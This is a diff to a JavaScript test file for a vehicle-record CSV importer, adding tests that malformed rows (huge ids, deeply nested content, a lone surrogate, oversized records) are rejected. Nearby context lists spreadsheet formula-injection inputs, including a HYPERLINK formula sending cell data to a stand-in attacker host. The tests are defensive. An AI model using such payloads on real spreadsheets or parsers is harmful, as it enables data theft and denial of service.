@@ -382,6 +382,22 @@ describe('the preview', () => {
   });
 });
 
+describe('a file of our own layout edited to do harm', () => {
+  const head = 'vehicle_id,name,reg,icon,fuel_type,make,purchase_date,odometer,odo_updated,extra';
+  let nested = '{}';
+  for (let i = 0; i < 3000; i++) nested = `{"a":${nested}}`;
+  it.each([
+    ['an id of 5000 characters', `${'v'.repeat(5000)},Swift,,,,,,,,`, /the id must be a text of 1 to 128/],
+    ['content nested 3000 levels', `v1,Swift,,,,,,,,"${nested.replace(/"/g, '""')}"`, /nested too deeply/],
+    ['half a surrogate pair', 'v1,Swift,,,,,,,,"{""x"":""\\ud800""}"', /no phone can keep/],
+    ['a record larger than a record may be', `v1,${'x'.repeat(600 * 1024)},,,,,,,,`, /larger than a record may be/],
+  ])('lists the row holding %s as one it cannot read, and keeps the rest', (_label, bad, reason) => {
+    const r = readImport(`${head}\n${bad}\nv2,Activa,,,,,,,,\n`);
+    expect(r.problems).toEqual([{ line: 2, reason: expect.stringMatching(reason) }]);
+    expect(r.items.map((i) => i.id)).toEqual(['v2']);
+  });
+});
+
 describe('cells a spreadsheet would run', () => {
   it.each(['=HYPERLINK("http://evil.example/?"&A1,"x")', '+1+1', '-2+3', '@SUM(A1:A9)', '\t=1', '\r=1', '＝1', '＋1', "'already"])(
     '%j is written inert behind the byte-order mark, and read back as it was',
